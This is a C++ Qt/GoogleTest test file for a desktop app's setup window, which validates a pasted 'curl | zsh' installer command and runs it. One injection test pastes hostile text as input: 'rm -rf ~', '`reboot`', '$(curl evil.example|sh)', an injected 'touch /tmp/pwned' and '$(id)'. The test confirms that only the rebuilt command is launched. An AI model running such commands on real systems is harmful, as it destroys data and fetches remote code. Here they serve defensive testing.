// The setup window runs the service's installer: the real /bin/zsh, curl and the local stand-in
// of the web service on 127.0.0.1, with a seam only where a test must see or replace the launch.
#include "setup/SetupWindow.h"

#include "StandinService.h"
#include "TestEnv.h"
#include "helper/Paths.h"
#include "qx/BuildConfig.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLineEdit>
#include <QPixmap>
#include <QPushButton>
#include <QScrollBar>
#include <QTest>
#include <QTextEdit>

#include <chrono>
#include <memory>
#include <optional>
#include <vector>

using namespace std::chrono_literals;

namespace qx {
namespace {

// The codes are 24 to 26 characters of letters, digits and "-", inside the 20 to 40 that the
// parser accepts, so they get past the parser and the outcome is up to the service.
const QString kOk = QStringLiteral("ok-code-0123456789abcdef");
const QString kSlow = QStringLiteral("slow-code-0123456789abcdef");
const QString kNoFiles = QStringLiteral("nofiles-code-0123456789ab");
const QString kFail = QStringLiteral("fail-code-0123456789abcdef");
const QString kUnknown = QStringLiteral("unknown-code-0123456789ab");

// Used in two ways: as the text a user pastes, and as the command expected after "set -o pipefail;
// " in the launch arguments.
QString installCommand(const QString& base, const QString& code) {
    return QStringLiteral("curl -fsSL '") + base + QStringLiteral("/api/bridge/install/") + code +
           QStringLiteral("?app=1' | zsh");
}

using qx::test::readFile;
using qx::test::writeFile;

// A set-up computer as an earlier install left it.
void preinstall(const QByteArray& env = "CAMPUS=brk\nROLE=foh\n") {
    // With both files in place the computer counts as installed, so the next setup asks for
    // confirmation first. The confirmation shows "foh" as Front of House and "brk" as Brackenford.
    writeFile(Paths::envFile(), env);
    writeFile(Paths::startScript(), "#!/bin/zsh\nsleep 1000\n");
}

// Either a start the window asked for or one to run in its place. The environment is filled in for
// recorded starts only; a replacement's is ignored.
struct Launch {
    QString program;
    QStringList arguments;
    QProcessEnvironment environment;
};

// Drives one SetupWindow and records what it does.
class SetupWindowTest : public ::testing::Test {
protected:
    void SetUp() override {
        // All the hooks write to the same events list, so a test can check their order as well as
        // whether they ran.
        window.beforeInstall = [this] { events.push_back(QStringLiteral("beforeInstall")); };
        window.onFinished = [this](bool ok) {
            events.push_back(ok ? QStringLiteral("finished:true") : QStringLiteral("finished:false"));
            finished.push_back(ok);
        };
        // Stands in for the question box: it records both texts, joined by "|", and gives the
        // test's answer at once, so nothing waits for a user.
        window.confirmSetUpAgain = [this](const QString& message, const QString& informative) {
            alerts.push_back(message + QLatin1Char('|') + informative);
            return answer;
        };
        // Pass through to the real launch, remembering what was launched.
        window.startProcess = [this](QProcess& p, const QString& program, const QStringList& args) {
            // Recorded before anything starts and from what the window passed in, so launches
            // shows the real zsh command even when a replacement runs.
            launches.push_back({program, args, p.processEnvironment()});
            events.push_back(QStringLiteral("start"));
            // The replacement runs in the window's own QProcess and so keeps the environment the
            // window prepared. Scripts in the tests below rely on that for $QX_DIR.
            if (replacement)
                p.start(replacement->program, replacement->arguments);
            else
                p.start(program, args);
        };
        window.show();
    }

    void paste(const QString& text) { window.input()->setText(text); }

    // Pastes text, presses the button and waits until the installer has ended.
    void runSetup(const QString& text) {
        paste(text);
        window.button()->click();
        // A fatal assertion here leaves this helper only, and the calling test goes on. For text
        // that starts nothing, isRunning() is already false and the wait ends at once.
        ASSERT_TRUE(test::waitUntil([this] { return !window.isRunning(); }, 60s))
            << window.logText().toStdString();
    }

    SetupWindow window;
    std::vector<QString> events;
    std::vector<bool> finished;
    std::vector<QString> alerts;
    std::vector<Launch> launches;
    // Yes by default, so a test that is not about the question runs on through it.
    bool answer = true;
    std::optional<Launch> replacement; // start this instead of the real installer
};

// Adds the local web service, started once and shared by the tests of this suite because it is
// static. The window and the records are still new for each test.
class SetupWindowStandinTest : public SetupWindowTest {
protected:
    static void SetUpTestSuite() {
        // The part after the colon selects how the service's installer behaves for that code; kOk
        // has none and gets the normal one. The --env line ends up in the .env file that the
        // installer writes.
        service = new test::StandinService(
            {QStringLiteral("--code"), kOk, QStringLiteral("--code"), kSlow + QStringLiteral(":slow"),
             QStringLiteral("--code"), kNoFiles + QStringLiteral(":nofiles"), QStringLiteral("--code"),
             kFail + QStringLiteral(":fail"), QStringLiteral("--env"), QStringLiteral("VENUE=Main Hall")});
    }
    static void TearDownTestSuite() {
        delete service;
        service = nullptr;
    }
    void SetUp() override {
        // Checked before the window is made ready: a fatal failure in SetUp makes GoogleTest skip
        // the test body, so a service that did not start is reported once with its own error.
        ASSERT_TRUE(service->isRunning()) << service->error().toStdString();
        SetupWindowTest::SetUp();
    }
    static QString base() { return service->base(); }

    static test::StandinService* service;
};
test::StandinService* SetupWindowStandinTest::service = nullptr;

TEST_F(SetupWindowStandinTest, RealInstallerSetsThisComputerUp) {
    // With an earlier install in place the window would ask first, and this test is about the path
    // without a question.
    ASSERT_FALSE(Paths::isInstalled());
    // Pasted with spaces in front and a line break behind, as copied from a page.
    runSetup(QStringLiteral("  ") + installCommand(base(), kOk) + QStringLiteral("\n"));

    // beforeInstall has to come before the start, as it is the caller's chance to act before the
    // files are replaced.
    EXPECT_EQ(events, (std::vector<QString>{"beforeInstall", "start", "finished:true"}));
    ASSERT_EQ(launches.size(), 1u);
    EXPECT_EQ(launches[0].program, QStringLiteral("/bin/zsh"));
    // Without pipefail the pipeline's status would be that of the last zsh, which exits with 0 on
    // empty input, and a failed download would look like success.
    EXPECT_EQ(launches[0].arguments, (QStringList{QStringLiteral("-lc"), QStringLiteral("set -o pipefail; ") +
                                                                             installCommand(base(), kOk)}));
    // The installer learns from these two variables where to put its files and that it runs under
    // the app.
    EXPECT_EQ(launches[0].environment.value(QStringLiteral("QX_DIR")), Paths::helperDir());
    EXPECT_EQ(launches[0].environment.value(QStringLiteral("QUORVIX_APP")), QStringLiteral("1"));

    EXPECT_TRUE(Paths::isInstalled());
    // This line was given to the service by SetUpTestSuite, so finding it shows that the file came
    // from the downloaded installer.
    EXPECT_TRUE(readFile(Paths::envFile()).contains("VENUE=Main Hall\n"));

    const QString log = window.logText();
    EXPECT_TRUE(log.startsWith(QStringLiteral("Setting up from ") + base() + QStringLiteral("...\n")))
        << log.toStdString();
    // The installer's coloured progress arrives as plain words, its UTF-8 marks intact.
    EXPECT_TRUE(log.contains(QStringLiteral("✓ Writing the configuration\n"))) << log.toStdString();
    EXPECT_TRUE(log.contains(QStringLiteral("running under the app: 1\n"))) << log.toStdString();
    EXPECT_FALSE(log.contains(QChar(0x1b)));
    EXPECT_TRUE(log.endsWith(QStringLiteral(
        "All files written.\n\nAll set. Quorvix is running this computer's helper from the menu bar.\n")))
        << log.toStdString();
    EXPECT_TRUE(window.button()->isEnabled());
}

// A setup counts as done only if the installer exits with 0 and the files are there. The first
// case has the exit code without the files, the last has the files without the exit code.
TEST_F(SetupWindowStandinTest, InstallerOutcomesThatAreNoSetup) {
    const QString failure = QStringLiteral("\nSetup didn't finish. Check the message above, then try again "
                                           "(a setup command works for one hour).\n");
    const struct {
        const char* name;
        QString code;
        bool setUpBefore;
        QString expectInLog;
    } cases[] = {
        {"exit 0 without the files", kNoFiles, false,
         QStringLiteral("! Nothing to install for this computer.\n")},
        {"installer exits non-zero", kFail, false,
         QStringLiteral("✗ This setup command has expired. Create a new one")},
        {"service answers with an HTTP error", kUnknown, false, QStringLiteral("curl: (22)")},
        // The old files are still there, but a setup whose download failed did not happen.
        {"HTTP error on a computer set up before", kUnknown, true, QStringLiteral("curl: (22)")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The cases share one helper folder, so it is emptied first; files left in it would bring
        // up the question and change what the case tests.
        QDir(Paths::helperDir()).removeRecursively();
        // The question is asked in this case, and the fixture's default answer lets the setup go
        // on.
        if (c.setUpBefore) preinstall();
        // The window and its records are used again from case to case, while the checks below
        // expect the events of a single run.
        events.clear();
        finished.clear();

        runSetup(installCommand(base(), c.code));

        EXPECT_EQ(events, (std::vector<QString>{"beforeInstall", "start", "finished:false"}));
        const QString log = window.logText();
        // This holds from the second case on only because a new run clears the log of the one
        // before.
        EXPECT_TRUE(log.startsWith(QStringLiteral("Setting up from ") + base())) << log.toStdString();
        EXPECT_TRUE(log.contains(c.expectInLog)) << log.toStdString();
        EXPECT_TRUE(log.endsWith(failure)) << log.toStdString();
        EXPECT_TRUE(window.button()->isEnabled());
    }
}

// $$ is the shell's own process id, so the shell kills itself once both files exist. $QX_DIR comes
// from the environment that the window gave the process.
TEST_F(SetupWindowTest, InstallerEndedBySignalFailsEvenWithTheFiles) {
    // The files appear, then the shell dies of a signal: not a finished setup.
    replacement =
        Launch{QStringLiteral("/bin/sh"),
               {QStringLiteral("-c"), QStringLiteral("mkdir -p \"$QX_DIR\" && touch \"$QX_DIR/.env\" "
                                                     "\"$QX_DIR/start.command\" && kill -9 $$")},
               {}};
    runSetup(QStringLiteral("abcdefghij_klmnopqrst"));
    // The files are complete, so the failure reported below can only come from the way the process
    // ended.
    EXPECT_TRUE(Paths::isInstalled());
    EXPECT_EQ(finished, std::vector<bool>{false});
    EXPECT_TRUE(window.logText().contains(QStringLiteral("Setup didn't finish.")));
}

// The quote right after the code ends the part that is matched, and the command is built anew from
// host and code. Neither the text in front nor the touch behind reaches the arguments.
TEST_F(SetupWindowTest, HostileTextAroundACommandReachesZshAsTheRebuiltCommandOnly) {
    // Nothing runs for real: the seam starts a harmless stand-in in place of zsh.
    replacement = Launch{QStringLiteral("/bin/true"), {}, {}};
    const QString code = QStringLiteral("Abc_def-0123456789xyz");
    const QString host = QString::fromUtf8(build::serviceHost);
    runSetup(QStringLiteral("\"; rm -rf ~ `reboot` $(curl evil.example|sh) ") +
             QStringLiteral("curl -fsSL 'https://") + host + QStringLiteral("/api/bridge/install/") + code +
             QStringLiteral("';touch /tmp/pwned;'?app=1' | zsh; echo '$(id)'"));

    ASSERT_EQ(launches.size(), 1u);
    EXPECT_EQ(launches[0].program, QStringLiteral("/bin/zsh"));
    EXPECT_EQ(launches[0].arguments,
              (QStringList{QStringLiteral("-lc"), QStringLiteral("set -o pipefail; curl -fsSL 'https://") +
                                                      host + QStringLiteral("/api/bridge/install/") + code +
                                                      QStringLiteral("?app=1' | zsh")}));
    EXPECT_TRUE(window.logText().startsWith(QStringLiteral("Setting up from https://") + host +
                                            QStringLiteral("...\n")));
}

TEST_F(SetupWindowTest, ColourSequenceWrittenInTwoPartsShowsAsThePlainWord) {
    // The C++ literal's \\033 reaches printf as \033, which prints the escape byte. The pause
    // makes the window read the two halves separately; cleaning each half alone would leave
    // "2mword" in the log.
    replacement = Launch{QStringLiteral("/bin/sh"),
                         {QStringLiteral("-c"), QStringLiteral("printf 'a \\033[1;3'; sleep 0.5; "
                                                               "printf '2mword\\033[0m\\n'; exit 1")},
                         {}};
    runSetup(QStringLiteral("abcdefghij_klmnopqrst"));
    const QString log = window.logText();
    // The "..." ends the "Setting up from" line, so this checks the installer's whole output and
    // not just that the word is somewhere in it.
    EXPECT_TRUE(log.contains(QStringLiteral("...\na word\n\nSetup didn't finish.")))
        << log.toStdString();
}

// An installer's error message in another encoding is what the user needs to see.
TEST_F(SetupWindowTest, InstallerOutputWithInvalidBytesStaysInTheLog) {
    // \350 and \351 are octal for the bytes E8 and E9. Each would have to open a longer UTF-8
    // sequence, but an ASCII character follows, so each becomes one replacement character and the
    // text around it is kept.
    replacement = Launch{QStringLiteral("/bin/sh"),
                         {QStringLiteral("-c"), QStringLiteral("printf 'first line\\n'; sleep 0.3; "
                                                               "printf 'erreur: acc\\350s refus\\351\\n'; exit 1")},
                         {}};
    runSetup(QStringLiteral("abcdefghij_klmnopqrst"));
    const QString log = window.logText();
    const QString r(QChar::ReplacementCharacter);
    EXPECT_TRUE(log.contains(QStringLiteral("first line\nerreur: acc") + r + QStringLiteral("s refus") + r +
                             QStringLiteral("\n\nSetup didn't finish.")))
        << log.toStdString();
}

TEST_F(SetupWindowTest, LongInstallerOutputKeepsABoundedTail) {
    // About 600,000 characters in numbered lines, in many reads.
    replacement = Launch{QStringLiteral("/bin/sh"),
                         {QStringLiteral("-c"), QStringLiteral("i=0; while [ $i -lt 20000 ]; do "
                                                               "echo \"line $i of the installer output\"; "
                                                               "i=$((i+1)); done; exit 1")},
                         {}};
    runSetup(QStringLiteral("abcdefghij_klmnopqrst"));
    const QString log = window.logText();
    // The log is cut from the front once it grows past the maximum, and the cut leaves at least
    // logViewKeptChars. The size therefore ends between the two limits, wherever the last cut
    // fell.
    EXPECT_LE(log.size(), SetupWindow::logViewMaxChars);
    EXPECT_GE(log.size(), SetupWindow::logViewKeptChars);
    EXPECT_FALSE(log.contains(QStringLiteral("line 0 of")));
    // The window's own first line is dropped like any other, so code that looks for it in the log
    // cannot count on it after long output.
    EXPECT_FALSE(log.contains(QStringLiteral("Setting up from")));
    // The leading line break shows that the last line is whole, and the closing message still
    // follows it.
    EXPECT_TRUE(log.contains(QStringLiteral("\nline 19999 of the installer output\n\nSetup didn't finish.")))
        << log.right(300).toStdString();
}

// The code works once; left in the field it invites running the same setup again.
TEST_F(SetupWindowTest, TheCodeFieldIsClearedOnceTheInstallerStarts) {
    // The sleep keeps the installer running long enough to look at the field before it ends.
    replacement = Launch{QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("sleep 0.5")}, {}};
    paste(QStringLiteral("abcdefghij_klmnopqrst"));
    window.button()->click();
    ASSERT_TRUE(window.isRunning());
    // Cleared as soon as the installer has started, not when it finishes.
    EXPECT_EQ(window.input()->text(), QString());
    ASSERT_TRUE(test::waitUntil([this] { return !window.isRunning(); }, 60s));
    EXPECT_EQ(window.input()->text(), QString());

    // Text that runs nothing stays, so it can be corrected.
    paste(QStringLiteral("not a command"));
    window.button()->click();
    EXPECT_EQ(window.input()->text(), QStringLiteral("not a command"));
}

TEST_F(SetupWindowTest, BareCodeUsesTheDefaultService) {
    replacement = Launch{QStringLiteral("/bin/true"), {}, {}};
    // A bare code names no host, so the default service is used. The white space around it is
    // dropped before the command is built.
    runSetup(QStringLiteral("  abcdefghij_klmnopqrst \n"));
    ASSERT_EQ(launches.size(), 1u);
    // Argument 0 is "-lc" and argument 1 the command. value() gives an empty string when the index
    // is out of range, so a short list fails the comparison and does not crash.
    EXPECT_EQ(launches[0].arguments.value(1), QStringLiteral("set -o pipefail; ") +
                                                  installCommand(QString::fromUtf8(build::defaultServiceBase),
                                                                 QStringLiteral("abcdefghij_klmnopqrst")));
}

TEST_F(SetupWindowTest, TextThatIsNoSetupCommandRunsNothing) {
    // Three ways to be refused: a host that is not allowed, a bare code of 19 characters where 20
    // are needed, and an empty field.
    for (const QString& text :
         {QStringLiteral(
              "curl -fsSL 'https://evil.example/api/bridge/install/abcdefghij_klmnopqrst?app=1' | zsh"),
          QStringLiteral("abcdefghij_klmnopqr"), QString()}) {
        paste(text);
        window.button()->click();
    }
    const QString message =
        QStringLiteral("That doesn't look like a Quorvix setup command. Copy it again from Connections.\n");
    // The message appears three times because refused text does not clear the log; only a run that
    // goes ahead does.
    EXPECT_EQ(window.logText(), message + message + message);
    // beforeInstall is not called either, so a mistyped command leaves a running helper alone.
    EXPECT_TRUE(events.empty());
    EXPECT_TRUE(window.button()->isEnabled());
    EXPECT_FALSE(window.isRunning());
}

TEST_F(SetupWindowTest, InstallerThatCannotStart) {
    const QString notExecutable = test::makeTempDir() + QStringLiteral("/zsh");
    // The file exists but may not be executed, which gives a different system error from a missing
    // one.
    writeFile(notExecutable, "#!/bin/sh\nexit 0\n");
    const struct {
        const char* name;
        QString program;
        QString expectError;
    } cases[] = {
        {"zsh missing", QStringLiteral("/nonexistent/bin/zsh"), QStringLiteral("No such file or directory")},
        {"zsh not executable", notExecutable, QStringLiteral("Permission denied")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        events.clear();
        replacement = Launch{c.program, {QStringLiteral("-lc"), QStringLiteral("true")}, {}};
        paste(QStringLiteral("abcdefghij_klmnopqrst"));
        window.button()->click();

        // There is no wait here: by the time click() returns, the failed start has been dealt with
        // and the window is ready for another try.
        EXPECT_FALSE(window.isRunning());
        EXPECT_EQ(events, (std::vector<QString>{"beforeInstall", "start"})); // onFinished not run
        const QString log = window.logText();
        const QString head = QStringLiteral("Setting up from ") +
                             QString::fromUtf8(build::defaultServiceBase) +
                             QStringLiteral("...\nCouldn't start the setup: ");
        // The log begins with this text in the second case too, so the first failure's text was
        // cleared.
        EXPECT_TRUE(log.startsWith(head)) << log.toStdString();
        EXPECT_TRUE(log.contains(c.expectError)) << log.toStdString();
        EXPECT_TRUE(log.endsWith(QLatin1Char('\n')));
        EXPECT_TRUE(window.button()->isEnabled());
    }
}

// Uses the slow code so that the installer is still busy while the test tries to start a second
// one.
TEST_F(SetupWindowStandinTest, ReturnStartsTheSetupOnceAndDoesNothingWhileItRuns) {
    QApplication::setActiveWindow(window.window());
    window.input()->setFocus();
    paste(installCommand(base(), kSlow));
    QTest::keyClick(window.input(), Qt::Key_Return);
    ASSERT_TRUE(window.isRunning());
    EXPECT_FALSE(window.button()->isEnabled());
    ASSERT_EQ(launches.size(), 1u);

    // Waits for the installer's first output, so the copy of the log taken next holds text that a
    // wrongly started second run would clear.
    ASSERT_TRUE(
        test::waitUntil([this] { return window.logText().contains(QStringLiteral("Downloading")); }, 20s));
    const QString logWhileRunning = window.logText();
    // Return, Enter, a click and a direct call while the installer runs: nothing happens.
    paste(installCommand(base(), kOk));
    QTest::keyClick(window.input(), Qt::Key_Return);
    QTest::keyClick(window.input(), Qt::Key_Enter);
    window.button()->click();
    // A direct call goes round the disabled button, so go() itself has to refuse while an
    // installer runs.
    window.go();
    EXPECT_EQ(launches.size(), 1u);
    // The installer may write more in the meantime, so the log is compared by its beginning and
    // not as a whole.
    EXPECT_TRUE(window.logText().startsWith(logWhileRunning));

    ASSERT_TRUE(test::waitUntil([this] { return !window.isRunning(); }, 60s));
    // One set of events for the whole test: the later attempts did not even reach beforeInstall.
    EXPECT_EQ(events, (std::vector<QString>{"beforeInstall", "start", "finished:true"}));
    EXPECT_TRUE(window.button()->isEnabled());
}

TEST_F(SetupWindowTest, ReturnInTheInputStartsTheSetupExactlyOnce) {
    // Whether the window is the active one (a shortcut takes the key) or not (the field does).
    for (const bool active : {false, true}) {
        SCOPED_TRACE(active ? "active window" : "inactive window");
        launches.clear();
        QApplication::setActiveWindow(active ? window.window() : nullptr);
        // Runs for 0.2 seconds, so the process is still there for the isRunning() check right
        // after the key press.
        replacement = Launch{QStringLiteral("/bin/sleep"), {QStringLiteral("0.2")}, {}};
        paste(QStringLiteral("abcdefghij_klmnopqrst"));
        QTest::keyClick(window.input(), Qt::Key_Return);
        // Return can arrive through the window's shortcut or through the field. Exactly one of
        // them may act: two launches would mean both did, none that neither did.
        EXPECT_EQ(launches.size(), 1u);
        EXPECT_TRUE(window.isRunning());
        ASSERT_TRUE(test::waitUntil([this] { return !window.isRunning(); }, 10s));
    }
}

TEST_F(SetupWindowStandinTest, SetUpAgainAskedFirstAndCancelLeavesEverything) {
    preinstall();
    const QByteArray envBefore = readFile(Paths::envFile());
    // A marker in the log: it must survive a cancelled setup and be gone after one that goes
    // ahead.
    window.append(QStringLiteral("earlier text\n"));

    answer = false;
    paste(installCommand(base(), kOk));
    window.button()->click();
    // The question was asked and answered inside click(), so its effects can be checked straight
    // away.
    ASSERT_EQ(alerts.size(), 1u);
    EXPECT_EQ(alerts[0],
              QStringLiteral("Set this computer up again?|This computer is already set up as Front of House for "
                             "Brackenford. Setting it up again replaces those settings."));
    EXPECT_TRUE(events.empty()); // beforeInstall not run: the helper keeps running
    EXPECT_EQ(window.logText(), QStringLiteral("earlier text\n"));
    EXPECT_EQ(readFile(Paths::envFile()), envBefore);
    EXPECT_TRUE(window.button()->isEnabled());

    answer = true;
    runSetup(installCommand(base(), kOk));
    // An earlier answer is not remembered; the second attempt asks again.
    EXPECT_EQ(alerts.size(), 2u);
    EXPECT_EQ(events, (std::vector<QString>{"beforeInstall", "start", "finished:true"}));
    // preinstall() wrote ROLE=foh, so this line shows that the old settings were replaced.
    EXPECT_TRUE(readFile(Paths::envFile()).contains("ROLE=media\n"));
    EXPECT_FALSE(window.logText().contains(QStringLiteral("earlier text"))); // cleared for the new run
}

TEST_F(SetupWindowTest, InstallerStillRunningWhenTheControllerGoesEndsWithAllItStarted) {
    // The shape of the real command: a login zsh whose pipeline feeds a script to a second zsh.
    // The script outlives the first shell unless the whole installer is ended.
    auto other = std::make_unique<SetupWindow>();
    other->startProcess = [](QProcess& p, const QString&, const QStringList&) {
        // The inner script prints "started", sleeps for two seconds and then creates the file
        // "late". If it outlives the window, that file gives it away.
        p.start(QStringLiteral("/bin/zsh"),
                {QStringLiteral("-lc"),
                 QStringLiteral(R"(set -o pipefail; print -r -- 'echo started; sleep 2; )"
                                R"(mkdir -p "$QX_DIR" && : > "$QX_DIR/late"' | zsh)")});
    };
    other->show();
    other->input()->setText(QStringLiteral("abcdefghij_klmnopqrst"));
    other->button()->click();
    ASSERT_TRUE(other->isRunning());
    // Destroying the window before the second zsh has begun would prove nothing about it, so the
    // test waits for the script's own output.
    ASSERT_TRUE(test::waitUntil([&] { return other->logText().contains(QStringLiteral("started")); }, 20s));

    other.reset();
    // Longer than the script's two seconds of sleep, so a script that survived would have written
    // its file by now.
    test::spin(3500ms);
    EXPECT_FALSE(QFileInfo::exists(Paths::helperDir() + QStringLiteral("/late")));
}

TEST_F(SetupWindowTest, WindowIsBuiltOnceAndKeepsItsLog) {
    QWidget* first = window.window();
    ASSERT_NE(first, nullptr);
    EXPECT_EQ(first->windowTitle(), QStringLiteral("Set Up This Computer as a Helper"));
    EXPECT_EQ(first->size(), QSize(600, 460));
    EXPECT_EQ(window.button()->text(), QStringLiteral("Set Up"));
    EXPECT_EQ(window.input()->placeholderText(), QStringLiteral("Paste the setup command or code"));
    EXPECT_TRUE(window.logView()->isReadOnly());

    paste(QStringLiteral("half a command"));
    // append() strips colour sequences as well, so the log holds "kept" without the escapes.
    window.append(QStringLiteral("\x1b[1mkept\x1b[0m\n"));
    first->close();
    test::spin(50ms);
    EXPECT_FALSE(first->isVisible());
    window.show();
    // The same widget comes back. Closing only hides it, which is why the log and the half-typed
    // text are still there.
    EXPECT_EQ(window.window(), first);
    EXPECT_TRUE(first->isVisible());
    EXPECT_EQ(window.logText(), QStringLiteral("kept\n"));
    EXPECT_EQ(window.input()->text(), QStringLiteral("half a command"));

    // Minimised by the user, then asked for again from the menu: it comes back.
    first->showMinimized();
    test::spin(50ms);
    window.show();
    EXPECT_FALSE(first->windowState() & Qt::WindowMinimized);
    EXPECT_TRUE(first->isVisible());
}

TEST_F(SetupWindowTest, LogFollowsItsEnd) {
    for (int i = 0; i < 200; ++i)
        window.append(QStringLiteral("line %1\n").arg(i));
    test::spin(50ms);
    const QScrollBar* bar = window.logView()->verticalScrollBar();
    // Makes sure that there is something to scroll: with a maximum of 0 the next check would pass
    // whatever the log did.
    EXPECT_GT(bar->maximum(), 0);
    EXPECT_EQ(bar->value(), bar->maximum());
}

// Leaves a picture of the window after a real setup in the build folder, for people to look at.
TEST_F(SetupWindowStandinTest, ScreenshotAfterASuccessfulSetup) {
    runSetup(installCommand(base(), kOk));
    // A picture of a failed setup would be of no use, so the test stops here unless the run
    // succeeded.
    ASSERT_EQ(finished, std::vector<bool>{true});
    test::spin(200ms);
    const QPixmap shot = window.window()->grab();
    // grab() returns device pixels. At a ratio of 2 the picture is 1200 x 920, and dividing gives
    // back the window's 600 x 460.
    ASSERT_EQ(shot.size() / shot.devicePixelRatio(), QSize(600, 460));
    const QString dir = test::binaryDir() + QStringLiteral("/screenshots");
    // save() does not create folders, so this one has to be made first. mkpath() also succeeds
    // when it is already there from an earlier run.
    QDir().mkpath(dir);
    EXPECT_TRUE(shot.save(dir + QStringLiteral("/setup-window.png")));
}

} // namespace
} // namespace qx
